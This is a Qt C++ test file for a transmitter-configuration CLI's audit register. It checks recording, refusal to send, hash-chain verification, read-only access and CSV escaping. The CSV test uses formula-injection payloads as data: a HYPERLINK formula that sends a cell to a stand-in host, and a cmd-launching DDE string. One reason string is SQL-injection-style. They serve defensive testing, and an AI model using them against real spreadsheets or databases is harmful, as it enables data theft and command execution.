// qv418k-cli write, apply and commission and the register, run as programs against the
// simulator: what an entry keeps, nothing sent when the register cannot take the entry,
// a result that cannot be kept reported as such, and the register's own verbs (history,
// verify, certificate).
#include "cli_run.h"
#include "register_store.h"
#include "sim_process.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QScopeGuard>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

#include <unistd.h>

namespace {

// A plan of one row for `commission`: the unit on `port`, the sample profile's settings
// at 19200 Even.
QString writePlan(const QTemporaryDir& dir, const QString& tag, const QString& port)
{
    const QString path = dir.filePath(tag + QStringLiteral(".csv"));
    QFile file(path);
    file.open(QIODevice::WriteOnly);
    // One semicolon-separated header and one data row, both ended by CR LF. Only the tag and the
    // port change from call to call. The row's ad1_urv of 100.0 is the value the tests expect as
    // "intended" and "as_left" once the simulator has been set to 120.5.
    file.write(
        "tag;port;bus;address;baud_rate;parity;output_variable;output_4ma;output_20ma;"
        "ad1_urv;ad1_lrv;ad1_start;ad2_urv;ad2_lrv;ad2_start;ad1_fine_tuning;"
        "ad2_fine_tuning\r\n" +
        QStringLiteral("%1;%2;north;1;19200;Even;0 AD1;04.00;20.00;100.0;0;4;50;0;0;000;000\r\n")
            .arg(tag, port)
            .toUtf8());
    return path;
}

// The command line of `verb` (apply or commission) bringing the unit on `port` to the
// sample settings, tagged `tag`, with `extra` after it.
QStringList changeCommand(const QTemporaryDir& dir, const QString& verb, const QString& tag,
                          const QString& port, const QStringList& extra)
{
    // For apply, the port and tag go in as options next to the sample profile. Commission reads
    // them from the plan's row, so only `extra` follows the plan's path. Any verb other than
    // "apply" is treated as commission.
    if (verb == QLatin1String("apply")) {
        return QStringList{"apply", writeSampleProfile(dir.path()), "--port", port, "--tag", tag} +
               extra;
    }
    return QStringList{"commission", writePlan(dir, tag, port)} + extra;
}

// The simulator's settings only: the readings drift by themselves.
QMap<QString, QString> settingsOf(SimProcess& sim)
{
    // The three readings are removed so that two snapshots taken a moment apart compare equal
    // unless a setting changed. The tests rely on this to show that nothing was sent.
    QMap<QString, QString> config = sim.config();
    for (const QString reading : {"a01", "a02", "a03"}) {
        config.remove(reading);
    }
    return config;
}

// The register's entries as `history --json` prints them, newest first.
QJsonArray historyOf(const QString& registerFile, const QStringList& filter = {})
{
    // The history runs as its own process. A non-zero exit is logged with the run's description
    // and yields an empty array, so the caller's size check fails with that log beside it rather
    // than on a parsed error text.
    const CliRun run =
        runCli(QStringList{"history", "--json", "--register", registerFile} + filter);
    if (run.exitCode != 0) {
        qWarning("%s", qPrintable(describe(run)));
        return {};
    }
    return QJsonDocument::fromJson(run.out.toUtf8()).array();
}

// Counts the rows of the entries table straight from the SQLite file, without the tool. It returns
// -1 when the file cannot be opened or the query fails, for instance before the file exists; the
// polling loops treat that as "not yet".
qint64 entryCount(const QString& registerFile)
{
    qint64 count = -1;
    {
        // The connection is named "count" and lives in the inner block. The db and query objects
        // must be destroyed before removeDatabase, or Qt warns that the connection is still in
        // use. Each call adds and removes its own connection, so repeated polling leaves none
        // behind.
        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), "count");
        db.setDatabaseName(registerFile);
        if (db.open()) {
            QSqlQuery query(db);
            if (query.exec("SELECT count(*) FROM entries") && query.next()) {
                count = query.value(0).toLongLong();
            }
        }
    }
    QSqlDatabase::removeDatabase("count");
    return count;
}

// The rows of a CSV text: fields split at commas outside quotes, "" inside quotes as ".
QList<QStringList> csvRows(const QString& text)
{
    QList<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    // A quote toggles the quoted state, and a doubled quote inside quotes adds one quote to the
    // field. Commas and newlines inside quotes stay in the field. Example: a,"b,""c"""\n gives one
    // row [a, b,"c"].
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"') {
                field += u'"';
                ++i;
            } else if (c == u'"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == u'"') {
            quoted = true;
        } else if (c == u',') {
            // std::exchange hands over the field built so far and leaves an empty one for the next
            // field.
            row << std::exchange(field, {});
        } else if (c == u'\n') {
            // Only \n ends a row, so a \r before it stays at the end of the row's last field. Text
            // after the last \n is never returned as a row.
            row << std::exchange(field, {});
            rows << std::exchange(row, {});
        } else {
            field += c;
        }
    }
    return rows;
}

} // namespace

// Each slot runs the CLI as a separate program against its own simulator. All slots share one
// temporary folder, so each slot gives its register file a different name.
class TestCliRegister : public QObject
{
    Q_OBJECT

private slots:
    void aWriteKeepsAsFoundAsLeftWhoAndWhy();
    void nothingIsSentWhenTheRegisterCannotTakeTheEntry_data();
    void nothingIsSentWhenTheRegisterCannotTakeTheEntry();
    void aResultThatCannotBeKeptIsNeverReportedAsSuccess();
    void withoutARegisterTheResultSaysSo();
    void verifyNamesAnEntryEditedByHand();
    void applyAndCommissionKeepEachChange_data();
    void applyAndCommissionKeepEachChange();
    void applyAndCommissionSendNothingWithoutTheRegister_data();
    void applyAndCommissionSendNothingWithoutTheRegister();
    void anApplyWhoseResultCannotBeKeptIsNeverSuccess();
    void historyCsvRunsNoFormulaInASpreadsheet();
    void applyWithoutARegisterSaysSoAndKeepsNothing();
    void anAccountThatMayOnlyReadStillReadsTheRegister();

private:
    // Made once for the test object and removed with it, so files from earlier slots are still
    // present in later ones.
    QTemporaryDir m_dir;
};

void TestCliRegister::aWriteKeepsAsFoundAsLeftWhoAndWhy()
{
    SimProcess sim;
    // The simulator starts at 120.5 where the sample profile asks for 100.0. The write therefore
    // has exactly one setting to change, which is checked below as old and new.
    QVERIFY(sim.apply("set ad1urv 120.5"));
    const QString registerFile = m_dir.filePath("keeps.sqlite");
    // The reason mixes quotes, a semicolon, SQL-like text and a newline, followed by 10,000 more
    // characters. It must come back from history unchanged, and its length makes the certificate
    // run over several pages.
    const QString reason =
        QStringLiteral("O'Neil's \"Q4\" check; DROP TABLE entries; --\n") + QString(10000, u'r');
    const CliRun write =
        runCli({"write", writeSampleProfile(m_dir.path()), "--port", sim.address(), "--register",
                registerFile, "--operator", "Dana O'Neil", "--reason", reason, "--tag", "LT-104"});
    QVERIFY2(write.exitCode == 0, qPrintable(describe(write)));
    QVERIFY2(write.out.contains("written and verified") && !write.out.contains("NOT RECORDED"),
             qPrintable(write.out));

    // A write leaves two entries: one made before anything is sent ("started") and one holding the
    // outcome. History lists them newest first, so index 0 is the outcome.
    const QJsonArray entries = historyOf(registerFile, {"--tag", "LT-104"});
    QCOMPARE(entries.size(), 2);
    const QJsonObject result = entries[0].toObject();
    const QJsonObject started = entries[1].toObject();
    QCOMPARE(started["result"].toString(), QStringLiteral("started"));
    QCOMPARE(result["result"].toString(), QStringLiteral("verified"));
    // The outcome entry points back to its started entry by number.
    QVERIFY(result["result_detail"].toString().contains("started as entry 1"));
    for (const QJsonObject& entry : {started, result}) {
        QCOMPARE(entry["operator"].toString(), QStringLiteral("Dana O'Neil"));
        QCOMPARE(entry["reason"].toString(), reason);
        QCOMPARE(entry["program"].toString(), QStringLiteral("qv418k-cli"));
        QVERIFY(!entry["identification"].toString().isEmpty());
        // Both entries carry the value read before the write, not the value after it.
        QCOMPARE(entry["as_found"].toObject()["ad1_urv"].toString(), QStringLiteral("120.5"));
    }
    QCOMPARE(result["as_left"].toObject()["ad1_urv"].toString(), QStringLiteral("100.0"));
    const QJsonArray changes = result["changes"].toArray();
    QCOMPARE(changes.size(), 1);
    QCOMPARE(changes[0].toObject()["old"].toString(), QStringLiteral("120.5"));
    QCOMPARE(changes[0].toObject()["new"].toString(), QStringLiteral("100.0"));
    const QJsonArray frames = result["frames"].toArray();
    // One frame per write step, seven in all. Each is answered OK with CR LF, which the register
    // keeps with its control characters escaped.
    QCOMPARE(frames.size(), 7);
    for (const QJsonValue& frame : frames) {
        QCOMPARE(frame.toObject()["state"].toString(), QStringLiteral("confirmed"));
        QCOMPARE(frame.toObject()["answer"].toString(), QStringLiteral("OK\\x0D\\x0A"));
    }

    const CliRun verify = runCli({"register", "verify", "--register", registerFile});
    QCOMPARE(verify.exitCode, 0);
    // verify walks every entry and prints the count and whether the chain holds; exit 0 means it
    // holds.
    QCOMPARE(verify.out.trimmed(), QStringLiteral("2 entries checked, the chain is whole"));

    // The certificate: the entry's number on every page, its hash, the unit.
    const QString pdf = m_dir.filePath("entry2.pdf");
    // Entry 2 is this write's outcome entry.
    const CliRun certificate =
        runCli({"certificate", "2", "--output", pdf, "--register", registerFile});
    QVERIFY2(certificate.exitCode == 0, qPrintable(describe(certificate)));
    QFile file(pdf);
    QVERIFY(file.open(QIODevice::ReadOnly));
    // The start of the file is checked before its text, so this much is tested even where
    // pdftotext is missing and the test skips below.
    QVERIFY(file.read(5) == "%PDF-");
    const QString pdftotext = QStandardPaths::findExecutable("pdftotext");
    if (pdftotext.isEmpty()) {
        QSKIP("pdftotext (poppler-utils) is not installed: the PDF's text is not checked");
    }
    QProcess text;
    text.start(pdftotext, {pdf, "-"});
    QVERIFY(text.waitForFinished(30000));
    // pdftotext ends each page with a form feed, so the split leaves one empty string after the
    // last page. At least three parts therefore means at least two pages.
    const QStringList pages = QString::fromUtf8(text.readAllStandardOutput()).split(u'\f');
    QVERIFY2(pages.size() >= 3, "a 10,000-character reason spans pages"); // last is empty
    const QString hash = result["hash"].toString();
    QCOMPARE(hash.size(), 64);
    // Every real page, leaving out the empty last part, must name the entry and carry its full
    // hash.
    for (const QString& page : pages.mid(0, pages.size() - 1)) {
        QVERIFY2(page.contains("Register entry 2"), qPrintable(page.left(200)));
        QVERIFY2(page.contains(hash), qPrintable(hash + "\n" + page.right(300)));
    }
    // These values need only appear somewhere in the document, not on every page.
    const QString all = pages.join(u'\f');
    QVERIFY(all.contains("LT-104"));
    QVERIFY(all.contains("120.5"));
    QVERIFY(all.contains("Dana O'Neil"));
}

void TestCliRegister::nothingIsSentWhenTheRegisterCannotTakeTheEntry_data()
{
    // kind picks how the register is spoiled in the test below; says is a piece of the error the
    // tool must print for that case.
    QTest::addColumn<QString>("kind");
    QTest::addColumn<QString>("says");
    QTest::newRow("not SQLite") << "text"
                                << "is not an SQLite database";
    QTest::newRow("newer schema") << "newer"
                                  << "newer program (schema 9";
    QTest::newRow("reason required") << "reason"
                                     << "requires a reason";
    QTest::newRow("server down") << "postgres"
                                 << "cannot connect";
}

void TestCliRegister::nothingIsSentWhenTheRegisterCannotTakeTheEntry()
{
    QFETCH(QString, kind);
    QFETCH(QString, says);
    // A path in the shared folder named after kind, so the rows never share a file.
    QString location = m_dir.filePath(kind + ".sqlite");
    if (kind == "text") {
        QFile file(location);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("not a database\n");
    } else if (kind == "newer" || kind == "reason") {
        // The tool makes the register itself. "on" makes a reason obligatory, and the write below
        // gives none. "off" just leaves a fresh register for the newer-schema row to alter.
        QCOMPARE(runCli({"register", "require-reason", kind == "reason" ? "on" : "off",
                         "--register", location})
                     .exitCode,
                 0);
        if (kind == "newer") {
            {
                // The schema version in meta is raised to 9, beyond what this program knows. A
                // private connection does it, and that connection is closed and removed before the
                // tool opens the file.
                QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), "newer");
                db.setDatabaseName(location);
                QVERIFY(db.open());
                QVERIFY(
                    QSqlQuery(db).exec("UPDATE meta SET value = '9' WHERE key = 'schema_version'"));
            }
            QSqlDatabase::removeDatabase("newer");
        }
    } else {
        // A PostgreSQL location whose port and socket folder have no server behind them, so the
        // connection fails.
        location = "postgresql://qv@localhost:5999/none?host=" + m_dir.filePath("no-server");
    }
    SimProcess sim;
    // ad1urv is set away from the profile, so a write that did go out would change a setting
    // visible in the comparison at the end.
    QVERIFY(sim.apply("set ad1urv 120.5"));
    // The settings only: the readings drift by themselves.
    const auto settings = [&sim] {
        QMap<QString, QString> config = sim.config();
        for (const QString reading : {"a01", "a02", "a03"}) {
            config.remove(reading);
        }
        return config;
    };
    const QMap<QString, QString> before = settings();
    QCOMPARE(before.value("ad1urv"), QStringLiteral("120.5"));
    const CliRun write = runCli({"write", writeSampleProfile(m_dir.path()), "--port", sim.address(),
                                 "--register", location});
    // 7 is the status these tests expect whenever the register cannot keep an entry. The message
    // must also say that nothing was sent.
    QCOMPARE(write.exitCode, 7);
    QVERIFY2(write.err.contains(says) && write.err.contains("nothing was sent"),
             qPrintable(write.err));
    // Equal settings, with ad1urv still at 120.5, show the unit received no write frame.
    QCOMPARE(settings(), before);
}

void TestCliRegister::aResultThatCannotBeKeptIsNeverReportedAsSuccess()
{
    // Each answer paused 150 ms: the write takes over a second, and the register file is
    // deleted once its started entry is there.
    SimProcess sim({"--split-ms", "150"});
    const QString registerFile = m_dir.filePath("deleted.sqlite");
    // Started with QProcess rather than runCli, so the test can act on the register while the
    // write is still running.
    QProcess write;
    write.start(QStringLiteral(QV418K_CLI_PATH),
                {"write", writeSampleProfile(m_dir.path()), "--port", sim.address(), "--register",
                 registerFile});
    QElapsedTimer waited;
    waited.start();
    // Polls every 20 ms, for up to 20 s, until the started entry is in the file. The -1 that
    // entryCount gives for a file not yet made keeps the loop waiting.
    while (entryCount(registerFile) < 1 && waited.elapsed() < 20000) {
        QTest::qWait(20);
    }
    QCOMPARE(entryCount(registerFile), 1);
    // The database and SQLite's -wal and -shm companions are all removed, so the outcome entry has
    // no register left to go into.
    for (const char* suffix : {"", "-wal", "-shm"}) {
        QFile::remove(registerFile + suffix);
    }
    QVERIFY(write.waitForFinished(30000));
    const QString out = QString::fromUtf8(write.readAllStandardOutput());
    const QString err = QString::fromUtf8(write.readAllStandardError());
    // The unit was written, yet the exit is 7. Stdout puts NOT RECORDED beside the success text,
    // and stderr names the deletion.
    QCOMPARE(write.exitCode(), 7);
    QVERIFY2(out.contains("written and verified") && out.contains("NOT RECORDED"), qPrintable(out));
    QVERIFY2(err.contains("deleted"), qPrintable(err));
}

void TestCliRegister::withoutARegisterTheResultSaysSo()
{
    SimProcess sim;
    // --no-register writes without any register. The outcome line must say so instead of reading
    // like a recorded write.
    const CliRun write = runCli({"write", writeSampleProfile(m_dir.path()), "--port", sim.address(),
                                 "--no-register", "--reason", "bench test"});
    QVERIFY2(write.exitCode == 0, qPrintable(describe(write)));
    QVERIFY2(write.out.contains("no register kept (--no-register)"), qPrintable(write.out));
}

void TestCliRegister::verifyNamesAnEntryEditedByHand()
{
    SimProcess sim;
    const QString registerFile = m_dir.filePath("edited.sqlite");
    // Two writes with the same reason make four entries, two per write. Entry 3 is the second
    // write's started entry.
    for (int i = 0; i < 2; ++i) {
        QCOMPARE(runCli({"write", writeSampleProfile(m_dir.path()), "--port", sim.address(),
                         "--register", registerFile, "--reason", "routine"})
                     .exitCode,
                 0);
    }
    {
        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), "edit");
        db.setDatabaseName(registerFile);
        QVERIFY(db.open());
        QSqlQuery query(db);
        // The trigger is dropped before the UPDATE, as someone editing the file by hand could do,
        // so the edit reaches the stored content.
        QVERIFY(query.exec("DROP TRIGGER entries_no_update"));
        // Only entry 3's content changes, its reason turned from routine to other. verify must
        // then exit 1 and name entry 3 as altered.
        QVERIFY(query.exec("UPDATE entries SET content = replace(content, 'routine', 'other') "
                           "WHERE sequence = 3"));
    }
    QSqlDatabase::removeDatabase("edit");
    const CliRun verify = runCli({"register", "verify", "--register", registerFile});
    QCOMPARE(verify.exitCode, 1);
    QVERIFY2(verify.out.contains("broken at entry 3") && verify.out.contains("altered"),
             qPrintable(verify.out));
}

void TestCliRegister::applyAndCommissionKeepEachChange_data()
{
    // These two rows also feed the data function of the send-nothing test.
    QTest::addColumn<QString>("verb");
    QTest::newRow("apply") << "apply";
    QTest::newRow("commission") << "commission";
}

void TestCliRegister::applyAndCommissionKeepEachChange()
{
    QFETCH(QString, verb);
    SimProcess sim;
    QVERIFY(sim.apply("set ad1urv 120.5"));
    const QString registerFile = m_dir.filePath(verb + "-keeps.sqlite");
    const QString tag = "LT-" + verb;
    // The options come after the verb's own arguments; --json makes the outcome readable by the
    // checks below.
    const CliRun run = runCli(changeCommand(
        m_dir, verb, tag, sim.address(),
        {"--register", registerFile, "--operator", "Dana", "--reason", "loop check", "--json"}));
    // 5 is the status these tests expect from apply or commission when a unit was changed, here
    // ad1urv from 120.5 to 100.0.
    QVERIFY2(run.exitCode == 5, qPrintable(describe(run)));
    const QJsonObject unit =
        QJsonDocument::fromJson(run.out.toUtf8()).object()["units"].toArray()[0].toObject();
    // The unit's JSON names the register entries it made: 1 for started, 2 for the outcome.
    QCOMPARE(unit["register"].toObject(), QJsonObject({{"started", 1}, {"result", 2}}));

    const QJsonArray entries = historyOf(registerFile, {"--tag", tag});
    QCOMPARE(entries.size(), 2);
    const QJsonObject result = entries[0].toObject();
    const QJsonObject started = entries[1].toObject();
    QCOMPARE(started["result"].toString(), QStringLiteral("started"));
    QCOMPARE(result["result"].toString(), QStringLiteral("verified"));
    QVERIFY(result["result_detail"].toString().contains("started as entry 1"));
    for (const QJsonObject& entry : {started, result}) {
        // action records the verb, so apply and commission entries can be told apart in one
        // register.
        QCOMPARE(entry["action"].toString(), verb);
        QCOMPARE(entry["tag"].toString(), tag);
        QCOMPARE(entry["identification"].toString(), QStringLiteral("QV418K-TR SIM V1.0"));
        QCOMPARE(entry["operator"].toString(), QStringLiteral("Dana"));
        QCOMPARE(entry["reason"].toString(), QStringLiteral("loop check"));
        QCOMPARE(entry["as_found"].toObject()["ad1_urv"].toString(), QStringLiteral("120.5"));
        // The target values are already in the started entry, so it shows what was about to be
        // sent even when no outcome follows.
        QCOMPARE(entry["intended"].toObject()["ad1_urv"].toString(), QStringLiteral("100.0"));
    }
    QCOMPARE(result["as_left"].toObject()["ad1_urv"].toString(), QStringLiteral("100.0"));
    const QJsonArray frames = result["frames"].toArray();
    QVERIFY(!frames.isEmpty());
    for (const QJsonValue& frame : frames) {
        QCOMPARE(frame.toObject()["state"].toString(), QStringLiteral("confirmed"));
    }
    const CliRun verify = runCli({"register", "verify", "--register", registerFile});
    QCOMPARE(verify.out.trimmed(), QStringLiteral("2 entries checked, the chain is whole"));

    // A second run finds the unit as meant: nothing sent, nothing recorded.
    const CliRun again = runCli(
        changeCommand(m_dir, verb, tag, sim.address(), {"--register", registerFile, "--json"}));
    // The second run finds nothing to change: it exits 0, and the entry count still at 2 shows it
    // added no entry.
    QVERIFY2(again.exitCode == 0, qPrintable(describe(again)));
    QCOMPARE(entryCount(registerFile), 2);
}

void TestCliRegister::applyAndCommissionSendNothingWithoutTheRegister_data()
{
    applyAndCommissionKeepEachChange_data();
}

void TestCliRegister::applyAndCommissionSendNothingWithoutTheRegister()
{
    QFETCH(QString, verb);
    // A plain text file where the register should be.
    const QString location = m_dir.filePath(verb + "-text.sqlite");
    QFile file(location);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write("not a database\n");
    // Closed so the text is on disk before the tool opens the file.
    file.close();
    SimProcess sim;
    QVERIFY(sim.apply("set ad1urv 120.5"));
    const QMap<QString, QString> before = settingsOf(sim);
    const CliRun run =
        runCli(changeCommand(m_dir, verb, "LT-9", sim.address(), {"--register", location}));
    // The same refusal as for write: status 7, the cause named, and the unit's settings left as
    // they were.
    QCOMPARE(run.exitCode, 7);
    QVERIFY2(run.err.contains("is not an SQLite database") && run.err.contains("nothing was sent"),
             qPrintable(run.err));
    QCOMPARE(settingsOf(sim), before);
}

void TestCliRegister::anApplyWhoseResultCannotBeKeptIsNeverSuccess()
{
    // Each answer paused 150 ms and all seven frames sent: the apply takes over a second,
    // and the register file is deleted once its started entry is there.
    SimProcess sim({"--split-ms", "150"});
    const QString registerFile = m_dir.filePath("apply-deleted.sqlite");
    QProcess apply;
    // --all makes apply send every frame rather than only the differing ones. This keeps the run
    // long enough for the register to be deleted midway.
    apply.start(QStringLiteral(QV418K_CLI_PATH),
                {"apply", writeSampleProfile(m_dir.path()), "--port", sim.address(), "--all",
                 "--register", registerFile});
    QElapsedTimer waited;
    waited.start();
    while (entryCount(registerFile) < 1 && waited.elapsed() < 20000) {
        QTest::qWait(20);
    }
    QCOMPARE(entryCount(registerFile), 1);
    for (const char* suffix : {"", "-wal", "-shm"}) {
        QFile::remove(registerFile + suffix);
    }
    QVERIFY(apply.waitForFinished(30000));
    const QString out = QString::fromUtf8(apply.readAllStandardOutput());
    const QString err = QString::fromUtf8(apply.readAllStandardError());
    QCOMPARE(apply.exitCode(), 7);
    // The NOT RECORDED note names the started entry by number, so the entry left behind can be
    // matched to this run.
    QVERIFY2(out.contains("changed and verified") &&
                 out.contains("NOT RECORDED: register entry 1 says it was started"),
             qPrintable(out));
    QVERIFY2(err.contains("deleted"), qPrintable(err));
}

void TestCliRegister::applyWithoutARegisterSaysSoAndKeepsNothing()
{
    // The default register gains no entry. It is one of this test's own: the tests
    // running beside it add to the environment's meanwhile.
    const QByteArray environments = qgetenv("QV418K_REGISTER");
    // The variable's earlier value is put back by the guard whichever check ends the test.
    const auto restore = qScopeGuard([&] { qputenv("QV418K_REGISTER", environments); });
    const QString defaultRegister = m_dir.filePath(QStringLiteral("default-register.sqlite"));
    // The child processes' default register becomes a file of this test alone, so entries made by
    // other tests elsewhere cannot be counted here.
    qputenv("QV418K_REGISTER", defaultRegister.toUtf8());
    SimProcess sim;
    QVERIFY(sim.apply("set ad1urv 120.5"));
    const CliRun run = runCli({"apply", writeSampleProfile(m_dir.path()), "--port", sim.address(),
                               "--no-register", "--json"});
    // The change still goes out and exits 5 as a recorded apply would. Here the --no-register note
    // is on stderr.
    QVERIFY2(run.exitCode == 5, qPrintable(describe(run)));
    QVERIFY2(run.err.contains("no register kept (--no-register)"), qPrintable(run.err));
    const QJsonObject unit =
        QJsonDocument::fromJson(run.out.toUtf8()).object()["units"].toArray()[0].toObject();
    // The register key must be present but null, not missing, in the unit's JSON.
    QVERIFY(unit.contains("register") && unit["register"].isNull());
    QCOMPARE(sim.config().value("ad1urv"), QStringLiteral("100.0"));
    // Passes when the default register was never made or holds no entry.
    QVERIFY2(!QFileInfo::exists(defaultRegister) || entryCount(defaultRegister) == 0,
             "the default register gained an entry");
}

void TestCliRegister::historyCsvRunsNoFormulaInASpreadsheet()
{
    struct Case
    {
        // The same text is used for operator, tag and reason; inCsv is the field the CSV must hold
        // for it.
        QString text;  // the tag and the reason
        QString inCsv; // the field a spreadsheet reads
    };
    // Control characters come out escaped (\x09), after the quote.
    const QList<Case> cases = {
        {"=HYPERLINK(\"http://x.invalid/?\"&A1,\"click\")",
         "'=HYPERLINK(\"http://x.invalid/?\"&A1,\"click\")"},
        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(1+1)*cmd", "'@SUM(1+1)*cmd"},
        {"\t=1+1", "'\\x09=1+1"},
        {"\r=1+1", "'\\x0D=1+1"},
        {"LT-104 = ok", "LT-104 = ok"},
    };
    const QString registerFile = m_dir.filePath("formulas.sqlite");
    {
        // Entries are written through the store's own API rather than the CLI, so any text is
        // stored as given. The block ends the store's life before the CLI reads the file.
        auto store = qv::Register::open(registerFile);
        for (const Case& each : cases) {
            qv::RegisterEntry entry;
            entry.operatorName = each.text;
            entry.tag = each.text;
            entry.reason = each.text;
            entry.action = QStringLiteral("write");
            entry.result = QStringLiteral("verified");
            store->append(entry);
        }
    }
    const CliRun run = runCli({"history", "--csv", "--register", registerFile});
    QVERIFY2(run.exitCode == 0, qPrintable(describe(run)));
    const QList<QStringList> rows = csvRows(run.out);
    // A header plus one row per case. Commas inside a field would add rows or fields if the
    // quoting went wrong, and these counts would catch it.
    QCOMPARE(rows.size(), cases.size() + 1);
    const QStringList header = rows[0];
    for (qsizetype i = 0; i < cases.size(); ++i) {
        // Row i+1 holds the i-th newest entry, so the cases are read from the end.
        const Case& each = cases[cases.size() - 1 - i]; // newest first
        const QStringList& row = rows[i + 1];
        // Every row must have as many fields as the header.
        QCOMPARE(row.size(), header.size());
        for (const char* column : {"operator", "tag", "reason"}) {
            // A field starting with =, +, - or @, or with a control character, gets a ' in front
            // so a spreadsheet shows text. Plain text is left as it is.
            QCOMPARE(row[header.indexOf(QLatin1String(column))], each.inCsv);
        }
    }
    // --json keeps the text as it is.
    const QJsonArray entries = historyOf(registerFile);
    QCOMPARE(entries.size(), cases.size());
    // JSON lists the oldest entry last, with its text unchanged and no ' added.
    QCOMPARE(entries.last().toObject()["tag"].toString(), cases.first().text);
}

// An auditor's account that may only read the register (another user; the file and its
// folder are not theirs to write): history, verify and a certificate still read it, and
// nothing is made or changed beside it.
void TestCliRegister::anAccountThatMayOnlyReadStillReadsTheRegister()
{
    const QString setpriv = QStandardPaths::findExecutable("setpriv");
    // Switching to uid 65534 with setpriv needs root; the test is skipped otherwise.
    if (::geteuid() != 0 || setpriv.isEmpty()) {
        QSKIP("needs root and setpriv to run the tool as another user");
    }
    SimProcess sim;
    const QString folder = m_dir.filePath("audit");
    QVERIFY(QDir().mkpath(folder));
    const QString registerFile = folder + "/register.sqlite";
    // Two writes as root make four entries.
    for (int i = 0; i < 2; ++i) {
        const CliRun write = runCli({"write", writeSampleProfile(m_dir.path()), "--port",
                                     sim.address(), "--register", registerFile, "--reason", "r"});
        QVERIFY2(write.exitCode == 0, qPrintable(describe(write)));
    }
    const QString out = m_dir.filePath("out");
    QVERIFY(QDir().mkpath(out));
    // The register file becomes read-only for everyone, and both folders above it writable only by
    // their owner, root. User 65534 can therefore neither change the file nor create files next to
    // it.
    const auto readable = QFile::ReadOwner | QFile::ReadGroup | QFile::ReadOther;
    const auto enterable = readable | QFile::ExeOwner | QFile::ExeGroup | QFile::ExeOther;
    QVERIFY(QFile::setPermissions(m_dir.path(), enterable | QFile::WriteOwner));
    QVERIFY(QFile::setPermissions(folder, enterable | QFile::WriteOwner));
    QVERIFY(QFile::setPermissions(registerFile, readable));
    // The output folder is writable by all, so the certificate can be written there.
    QVERIFY(QFile::setPermissions(out, enterable | QFile::WriteOwner | QFile::WriteGroup |
                                           QFile::WriteOther));
    // The listing includes hidden files, so a journal, -wal or -shm file made beside the register
    // shows as a difference at the end.
    const QStringList before = QDir(folder).entryList(QDir::Files | QDir::Hidden);
    const auto asNobody = [&](const QStringList& arguments) {
        QProcess run;
        run.setWorkingDirectory(out);
        // The tool runs as uid and gid 65534 with no supplementary groups. The register option is
        // appended after every command's own arguments.
        run.start(setpriv, QStringList{"--reuid=65534", "--regid=65534", "--clear-groups",
                                       QStringLiteral(QV418K_CLI_PATH)} +
                               arguments + QStringList{"--register", registerFile});
        run.waitForFinished(kRunMs);
        return CliRun{run.exitCode(), QString::fromUtf8(run.readAllStandardOutput()),
                      QString::fromUtf8(run.readAllStandardError())};
    };
    const CliRun verify = asNobody({"register", "verify"});
    // The output is compared exactly, newline included, and counts all four entries.
    QVERIFY2(verify.exitCode == 0 && verify.out == "4 entries checked, the chain is whole\n",
             qPrintable(describe(verify)));
    const CliRun history = asNobody({"history", "--json"});
    QVERIFY2(history.exitCode == 0, qPrintable(describe(history)));
    QCOMPARE(QJsonDocument::fromJson(history.out.toUtf8()).array().size(), 4);
    // Entry 4 is the second write's outcome.
    const CliRun certificate = asNobody({"certificate", "4", "--output", out + "/4.pdf"});
    QVERIFY2(certificate.exitCode == 0, qPrintable(describe(certificate)));
    QVERIFY(QFileInfo(out + "/4.pdf").size() > 0);
    // Changing it is still refused.
    const CliRun require = asNobody({"register", "require-reason", "on"});
    // A command that would change the register must still fail and say the register cannot be
    // written.
    QVERIFY2(require.exitCode != 0 && require.err.contains("cannot be written"),
             qPrintable(describe(require)));
    QCOMPARE(QDir(folder).entryList(QDir::Files | QDir::Hidden), before);
}

QTEST_GUILESS_MAIN(TestCliRegister)
#include "tst_cli_register.moc"
